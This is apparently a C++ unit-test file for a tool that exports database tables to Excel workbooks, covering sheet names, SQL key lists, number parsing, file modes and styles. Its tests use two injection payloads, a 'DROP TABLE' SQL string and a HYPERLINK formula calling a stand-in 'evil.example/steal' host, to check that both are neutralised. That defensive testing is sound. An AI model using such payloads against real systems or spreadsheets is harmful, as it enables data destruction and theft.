#include "db/dataset.h"
#include "export/exante_workbook.h"
#include "export/table_workbooks.h"
#include "export/workbook_builder.h"
#include "export/workbook_sheets.h"
#include "support/spreadsheet_csv.h"

#include <QDir>
#include <QTemporaryDir>
#include <gtest/gtest.h>
#include <optional>
#include <sys/stat.h>

using namespace vanto;

namespace {

// --- Sheet names

struct SheetNameCase {
    const char* wanted;
    std::vector<const char*> taken;
    const char* expected;
};

TEST(WorkbookSheetName, CleanedShortenedAndUnique) {
    const std::vector<SheetNameCase> cases{
        {"Measure", {}, "Measure"},
        {"Cost [old]: a/b\\c*d?", {}, "Cost _old__ a_b_c_d_"},
        {"'quoted'", {}, "quoted"},
        {"", {}, "Sheet"},
        {"   ", {}, "Sheet"},
        // 40 characters: cut to 31.
        {"ABCDEFGHIJKLMNOPQRSTUVWXYZ0123456789ABCD", {}, "ABCDEFGHIJKLMNOPQRSTUVWXYZ01234"},
        {"Measure", {"measure"}, "Measure (2)"},
        {"Measure", {"measure", "measure (2)"}, "Measure (3)"},
        // A long name that clashes keeps its suffix within 31 characters.
        {"ABCDEFGHIJKLMNOPQRSTUVWXYZ0123456789",
         {"abcdefghijklmnopqrstuvwxyz01234"},
         "ABCDEFGHIJKLMNOPQRSTUVWXYZ0 (2)"},
    };
    for (const SheetNameCase& c : cases) {
        QSet<QString> taken;
        for (const char* t : c.taken)
            taken.insert(QString::fromUtf8(t));
        EXPECT_EQ(workbookSheetName(QString::fromUtf8(c.wanted), taken).toStdString(), c.expected)
            << c.wanted;
    }
}

// --- Key lists and the ex-ante statements

TEST(ExAnteKeyLists, DistinctInOrderQuotedOrBare) {
    KeyList costs;
    for (const char* v : {"C1", "C2", "C1", "", "O'Brien", "C2"})
        costs.add(QString::fromUtf8(v));
    EXPECT_EQ(costs.sqlList().toStdString(), "('C1','C2','','O''Brien')");

    KeyList ids(KeyList::Kind::Number);
    ids.add("12");
    ids.add("7");
    ids.add("12");
    EXPECT_EQ(ids.sqlList().toStdString(), "(12,7)");
    EXPECT_THROW(ids.add("7); DROP TABLE x; --"), std::invalid_argument);

    // An empty list matches nothing but is valid SQL.
    EXPECT_EQ(KeyList().sqlList().toStdString(), "(NULL)");
}

TEST(ExAnteKeyLists, QualifierGroupsLeaveOutNoneAndEmpty) {
    const std::vector<std::pair<const char*, bool>> cases{{"LtgQual", true}, {"None", false},
                                                          {"NONE", false},   {"none", false},
                                                          {"", false},       {"Nonesuch", true}};
    for (const auto& [group, kept] : cases)
        EXPECT_EQ(isQualifierGroup(QString::fromUtf8(group)), kept) << group;
}

TEST(ExAnteStatements, OneSheetPerSourceTable) {
    KeyList ids(KeyList::Kind::Number);
    ids.add("5");
    KeyList measures;
    measures.add("M1");
    const std::vector<std::tuple<ExAnteSheet, const char*, const char*, const char*>> cases{
        {implementationSheet(ids), "Implementation", "Implementation Table (exante.Implementation)",
         "SELECT * FROM exante.\"Implementation\" WHERE \"id\" in (5);"},
        {measureSheet(measures), "Measure", "Measure Table (exante.Measure)",
         "SELECT * FROM exante.\"Measure\" WHERE \"MeasureID\" in ('M1');"},
        {measureCostSheet(measures), "MeasureCost", "MeasureCost Table (exante.MeasureCost)",
         "SELECT * FROM exante.\"MeasureCost\" WHERE \"MeasCostID\" in ('M1');"},
        {energyImpactSheet(measures), "EnergyImpact", "EnergyImpact Table (exante.EnergyImpact)",
         "SELECT * FROM exante.\"EnergyImpact\" WHERE \"EnergyImpactID\" in ('M1');"},
        {measQualSheet(measures), "MeasQual", "Measure Qualifier (meas.MeasQual)",
         "SELECT * FROM meas.\"MeasQual\" WHERE \"MeasQualifierGroup\" in ('M1');"},
        {cevSheet(ids), "CEV", "Cost Effectiveness Values (costeff.CEV)",
         "SELECT * FROM costeff.\"CEV\" WHERE \"imp_id\" IN (5);"},
    };
    for (const auto& [sheet, name, title, sql] : cases) {
        EXPECT_EQ(sheet.name.toStdString(), name);
        EXPECT_EQ(sheet.title.toStdString(), title);
        EXPECT_EQ(sheet.sql.toStdString(), sql);
    }
}

TEST(ExAnteNames, FileAndListSuffix) {
    EXPECT_EQ(exAnteWorkbookName("IMP-123").toStdString(), "ExAnte-IMP-123.xlsx");
    const QLocale us(QLocale::English, QLocale::UnitedStates);
    EXPECT_EQ(exAnteListSuffix(true, QDate(2026, 12, 31), us).toStdString(), "Imp-12-31-2026");
    EXPECT_EQ(exAnteListSuffix(false, QDate(2026, 3, 4), us).toStdString(), "Msr-3-4-2026");
    EXPECT_EQ(
        tooManyForExAnteMessage(50).toStdString(),
        "Too many records in the List to create a single Ex Ante workbook. Filter table to 50 or less rows");
    EXPECT_EQ(leftOutCsvName("/d/ExAnte-x.xlsx", "EnergyImpact").toStdString(),
              "/d/ExAnte-x-EnergyImpact.csv");
}

// --- The support rules

TEST(SupportWorkbooks, DisplayRuleGroupAndNames) {
    const std::vector<SupportListEntry> entries{
        {"Rates", "LabourRates", "cpMeasCost", "SELECT 1", true},
        {"Hidden", "HiddenTable", "cpMeasCost", "SELECT 2", false},
        {"Adjust", "CostAdjust", "CPMEASCOST", "SELECT 3", true},
        {"Other", "OtherTable", "cpOther", "SELECT 4", true},
    };
    auto names = [](const std::vector<SupportListEntry>& list) {
        QStringList n;
        for (const auto& e : list)
            n << e.tableName;
        return n.join(',').toStdString();
    };
    EXPECT_EQ(names(supportTablesToWrite(entries, SupportScope::Group, "cpMeasCost")),
              "LabourRates,CostAdjust");
    EXPECT_EQ(names(supportTablesToWrite(entries, SupportScope::All, {})),
              "LabourRates,CostAdjust,OtherTable");
    EXPECT_EQ(names(supportTablesToWrite(entries, SupportScope::Group, "cpImpacts")), "");
    EXPECT_EQ(findSupportEntry(entries, "CostAdjust")->group.toStdString(), "CPMEASCOST");
    EXPECT_EQ(findSupportEntry(entries, "Nope"), nullptr);

    EXPECT_EQ(supportWorkbookName(SupportScope::Table, "LabourRates", "cpMeasCost").toStdString(),
              "SupportTable-LabourRates.xlsx");
    EXPECT_EQ(supportWorkbookName(SupportScope::Group, "LabourRates", "cpMeasCost").toStdString(),
              "SupportGroup-cpMeasCost.xlsx");
    EXPECT_EQ(supportWorkbookName(SupportScope::All, "LabourRates", "cpMeasCost").toStdString(),
              "SupportTables-All.xlsx");
    EXPECT_TRUE(supportScopeQuestion(SupportScope::Table).isEmpty());
}

TEST(SupportWorkbooks, OnlyALastHtmlTextColumnIsLeftOut) {
    SheetLayout layout;
    layout.dropLastHtmlText = true;
    const std::vector<std::pair<QStringList, int>> cases{{{"A", "B", "HTMLtext"}, 2},
                                                         {{"A", "B", "htmltext"}, 2},
                                                         {{"A", "HTMLtext", "B"}, 3},
                                                         {{"A"}, 1},
                                                         {{}, 0}};
    for (const auto& [names, count] : cases)
        EXPECT_EQ(writtenColumnCount(names, layout), count) << names.join(',').toStdString();
    EXPECT_EQ(writtenColumnCount({"A", "HTMLtext"}, SheetLayout{}), 2);
}

TEST(WorkbookCells, TextsThatReadWholeAsNumbers) {
    const struct {
        const char* text;
        std::optional<double> number;
    } cases[] = {
        {"14", 14},
        {"-0.5", -0.5},
        {".5", 0.5},
        {"1.5E3", 1500},
        {"2e-2", 0.02},
        {"0", 0},
        {"0.58", 0.58},
        {"50      ", 50},
        {"  7", 7},
        {"5.", 5},
        {"007", {}},
        {"01.5", {}},
        {"-012", {}},
        {"1,5", {}},
        {"12 W", {}},
        {"", {}},
        {"   ", {}},
        {"-", {}},
        {".", {}},
        {"1e", {}},
        {"+5", {}},
        {"0x1A", {}},
        {"1234567890123456", {}},
        {"NaN", {}},
        {"inf", {}},
        {"1e999", {}},
        {"TRUE", {}},
        {"1/4/2027", {}},
    };
    for (const auto& c : cases)
        EXPECT_EQ(numberInText(c.text), c.number) << '"' << c.text << '"';
}

// A new workbook gets the mode any new file gets under the umask; one that replaces a file keeps
// that file's mode.
TEST(WorkbookFileMode, NewFilesFollowTheUmaskReplacedOnesKeepTheirMode) {
    const struct {
        mode_t umask;
        std::optional<mode_t> old; // the replaced file's mode; nothing: a new file
        mode_t expected;
    } cases[] = {
        {022, std::nullopt, 0644}, {002, std::nullopt, 0664}, {077, std::nullopt, 0600},
        {022, 0640, 0640},         {077, 0644, 0644},
    };
    const mode_t saved = ::umask(022);
    for (const auto& c : cases) {
        QTemporaryDir dir;
        const QString file = dir.filePath("mode.xlsx");
        const QByteArray path = QFile::encodeName(file);
        if (c.old) {
            QFile old(file);
            ASSERT_TRUE(old.open(QIODevice::WriteOnly));
            old.close();
            ASSERT_EQ(::chmod(path.constData(), *c.old), 0);
        }
        ::umask(c.umask);
        {
            WorkbookBuilder book(file);
            book.addSheet("Data").writeText(1, 1, QStringLiteral("x"));
            book.save();
        }
        ::umask(022);
        struct stat info {};
        ASSERT_EQ(::stat(path.constData(), &info), 0);
        EXPECT_EQ(info.st_mode & 0777, c.expected) << "umask " << std::oct << c.umask;
        EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files), QStringList{"mode.xlsx"});
    }
    ::umask(saved);
}

// --- Workbooks read back by the spreadsheet program

class WorkbookFiles : public ::testing::Test {
protected:
    void SetUp() override {
        const QString skip = test::spreadsheetSkipReason();
        if (!skip.isEmpty())
            GTEST_SKIP() << skip.toStdString();
    }
    QString path(const char* name) const { return dir.filePath(QString::fromLatin1(name)); }
    QTemporaryDir dir;
};

TEST_F(WorkbookFiles, CellsKeepTheirKindsAndSheetsTheirOrder) {
    const QString file = path("kinds.xlsx");
    {
        WorkbookBuilder book(file);
        WorkbookSheet& first = book.addSheet("First");
        first.writeText(1, 1, QStringLiteral("Größe \"q\", a"));
        first.writeNumber(1, 2, 1234.5);
        first.writeBoolean(1, 3, true);
        first.writeDate(2, 1, QDate(2016, 1, 31));
        first.writeNumber(2, 2, -0.25);
        // Formulas on other cells are computed by the spreadsheet: B3 = B1 + B2.
        first.writeFormula(3, 2, "=B1+B2", "0");
        WorkbookSheet& second = book.addSheet("Second: 2");
        second.writeText(4, 3, QStringLiteral("line one\nline two"));
        second.select();
        EXPECT_THROW(second.writeText(2, 1, QStringLiteral("too late")), WorkbookError);
        book.save();
    }
    EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files).join(',').toStdString(), "kinds.xlsx");
    const test::ConvertedWorkbook book = test::convertWorkbook(file);
    ASSERT_TRUE(book.error.isEmpty()) << book.error.toStdString();
    EXPECT_EQ(book.sheetOrder.join(',').toStdString(), "First,Second_ 2");
    EXPECT_EQ(test::workbookActiveSheet(file), 1);
    EXPECT_EQ(book.cell("First", 1, 1).toStdString(), "Größe \"q\", a");
    EXPECT_EQ(book.cell("First", 1, 2).toStdString(), "1234.5");
    EXPECT_EQ(book.cell("First", 1, 3).toStdString(), "TRUE");
    // A date cell shows in the reader's short date format.
    EXPECT_EQ(book.cell("First", 2, 1).toStdString(), "01/31/2016");
    EXPECT_EQ(book.cell("First", 3, 2).toStdString(), "1234.25");
    EXPECT_EQ(book.cell("Second_ 2", 4, 3).toStdString(), "line one\nline two");
}

// A text that looks like a formula is stored as a string: the spreadsheet shows it and computes
// nothing (only writeFormula writes formulas).
TEST_F(WorkbookFiles, FormulaLikeTextsStayStrings) {
    const QString file = path("texts.xlsx");
    const QStringList texts{"=1+41", "=HYPERLINK(\"http://evil.example/steal\",\"click\")", "+1+41",
                            "@SUM(1)", "-A1"};
    {
        WorkbookBuilder book(file);
        WorkbookSheet& sheet = book.addSheet("Texts");
        for (int i = 0; i < texts.size(); ++i)
            sheet.writeText(i + 1, 1, texts[i]);
        book.save();
    }
    EXPECT_FALSE(test::zipMember(file, "xl/worksheets/sheet1.xml").contains("<f")) << "no formula was stored";
    const test::ConvertedWorkbook book = test::convertWorkbook(file);
    ASSERT_TRUE(book.error.isEmpty()) << book.error.toStdString();
    for (int i = 0; i < texts.size(); ++i)
        EXPECT_EQ(book.cell("Texts", i + 1, 1), texts[i]);
}

TEST_F(WorkbookFiles, AFailedWorkbookLeavesNoFileAndKeepsTheOldOne) {
    const QString file = path("kept.xlsx");
    {
        QFile old(file);
        ASSERT_TRUE(old.open(QIODevice::WriteOnly));
        old.write("old contents");
    }
    {
        WorkbookBuilder book(file);
        book.addSheet("Data").writeText(1, 1, QStringLiteral("never saved"));
    }
    QFile kept(file);
    ASSERT_TRUE(kept.open(QIODevice::ReadOnly));
    EXPECT_EQ(kept.readAll().toStdString(), "old contents");
    EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files).size(), 1);
    EXPECT_THROW(WorkbookBuilder(path("missing-folder/book.xlsx")), WorkbookError);
}

TEST_F(WorkbookFiles, DataSetSheetHasTheSourceTableLayout) {
    DataSet data;
    data.openRows(
        {{"Name", FieldType::Text},
         {"kWh", FieldType::Float},
         {"Count", FieldType::Integer},
         {"On", FieldType::Boolean},
         {"Day", FieldType::Date},
         {"HTMLtext", FieldType::Text}},
        {{"LED", 0.0004567, 3, true, QDate(2020, 1, 2), "<b>x</b>"}, {"CFL", QVariant(), 0, false}});
    CsvHeaderInfo info;
    info.userName = "rezavavev";
    info.programCaption = "VANTO v.2.4.7 (test)";
    info.createdAt = QDateTime(QDate(2024, 5, 3), QTime(13, 2, 3));
    const QString file = path("grid.xlsx");
    CreateExcelWBfromGrid(data, "My Table", "Grid", file, info);
    const test::ConvertedWorkbook book = test::convertWorkbook(file);
    ASSERT_TRUE(book.error.isEmpty()) << book.error.toStdString();
    EXPECT_EQ(book.cell("Grid", 1, 1).toStdString(), "Ex Ante Source Tables Export");
    EXPECT_EQ(book.cell("Grid", 2, 1).toStdString(), "");
    EXPECT_EQ(book.cell("Grid", 3, 1).toStdString(), "My Table");
    EXPECT_TRUE(book.cell("Grid", 4, 1).startsWith("This file created on "))
        << book.cell("Grid", 4, 1).toStdString();
    EXPECT_TRUE(book.cell("Grid", 4, 1).endsWith(" while connected to AmazonWS-RDS as rezavavev."));
    EXPECT_EQ(book.cell("Grid", 5, 1).toStdString(), "Program/Database Description: VANTO v.2.4.7 (test)");
    EXPECT_EQ(book.sheet("Grid")[6].join('|').toStdString(), "Name|kWh|Count|On|Day|HTMLtext");
    // Unrounded outside the energy impacts; an empty float stays empty.
    EXPECT_EQ(book.sheet("Grid")[7].join('|').toStdString(), "LED|0.0004567|3|TRUE|01/02/2020|<b>x</b>");
    EXPECT_EQ(book.sheet("Grid")[8].mid(0, 4).join('|').toStdString(), "CFL||0|FALSE");
    EXPECT_EQ(book.sheet("Grid").size(), 9u);
}

// The styles as the workbook's own parts record them (a spreadsheet's CSV shows no styles).
TEST(WorkbookStyles, StylesFrozenPanesAndFittedColumnsAreInTheFile) {
    const QTemporaryDir dir;
    const QString file = dir.filePath("styles.xlsx");
    {
        WorkbookBuilder book(file);
        WorkbookSheet& sheet = book.addSheet("Styled");
        CellStyle title;
        title.bold = true;
        title.titleRule = true;
        sheet.writeText(3, 1, QStringLiteral("Title"), title);
        CellStyle grey;
        grey.grey = true;
        grey.left = true;
        grey.thinBottom = true;
        sheet.writeNumber(4, 1, 12, grey);
        CellStyle unfitted;
        unfitted.fits = false;
        sheet.writeText(5, 2, QStringLiteral("a long text that is not fitted"), unfitted);
        sheet.writeText(5, 1, QStringLiteral("twenty characters ok"));
        sheet.fitColumns(1, 2);
        sheet.freezePanes(4, 1);
        book.save();
    }
    const QString styles = QString::fromUtf8(test::zipMember(file, "xl/styles.xml"));
    EXPECT_TRUE(styles.contains("<b/>")) << styles.toStdString();
    EXPECT_TRUE(styles.contains("<bottom style=\"medium\">"));
    EXPECT_TRUE(styles.contains("<bottom style=\"thin\">"));
    EXPECT_TRUE(styles.contains("rgb=\"FF808080\""));
    EXPECT_TRUE(styles.contains("horizontal=\"left\""));
    const QString sheet = QString::fromUtf8(test::zipMember(file, "xl/worksheets/sheet1.xml"));
    EXPECT_TRUE(sheet.contains("ySplit=\"3\"")) << sheet.toStdString();
    EXPECT_TRUE(sheet.contains("state=\"frozen\""));
    // Column A fitted to its widest text (20 characters), column B holding only an unfitted cell
    // keeps the default width.
    static const QRegularExpression width("<col min=\"1\" max=\"1\" width=\"([0-9.]+)\"");
    const auto match = width.match(sheet);
    ASSERT_TRUE(match.hasMatch()) << sheet.toStdString();
    EXPECT_GT(match.captured(1).toDouble(), 20);
    EXPECT_LT(match.captured(1).toDouble(), 24);
    EXPECT_FALSE(sheet.contains("<col min=\"2\""));
}

TEST_F(WorkbookFiles, ATableLargerThanItsSheetIsRefusedBeforeAnythingIsWritten) {
    EXPECT_EQ(sheetRecordLimit(7), 1048569);
    DataSet data;
    data.openRows({{"Name", FieldType::Text}}, {{"a"}, {"b"}});
    WorkbookBuilder book(path("full.xlsx"));
    WorkbookSheet& sheet = book.addSheet("Full");
    SheetLayout layout;
    // A title row one above the last row leaves room for one record.
    layout.titleRow = kSheetRowLimit - 1;
    try {
        writeDataSetSheet(sheet, layout, data);
        FAIL() << "two records fitted into a sheet with room for one";
    } catch (const SheetTooLargeError& e) {
        EXPECT_EQ(e.rows(), 2);
        EXPECT_EQ(std::string(e.what()),
                  "The Full table has 2 rows, more than a workbook sheet holds (1048576 rows).");
    }
    EXPECT_EQ(sheet.lastRow(), 0);
    data.setFilter("one", [](const DataSet&, int record) { return record == 0; });
    data.setFiltered(true);
    EXPECT_EQ(writeDataSetSheet(sheet, layout, data), 1);
    EXPECT_EQ(sheet.lastRow(), kSheetRowLimit);
    EXPECT_THROW(sheet.writeText(kSheetRowLimit + 1, 1, QStringLiteral("beyond")), WorkbookError);
}

} // namespace
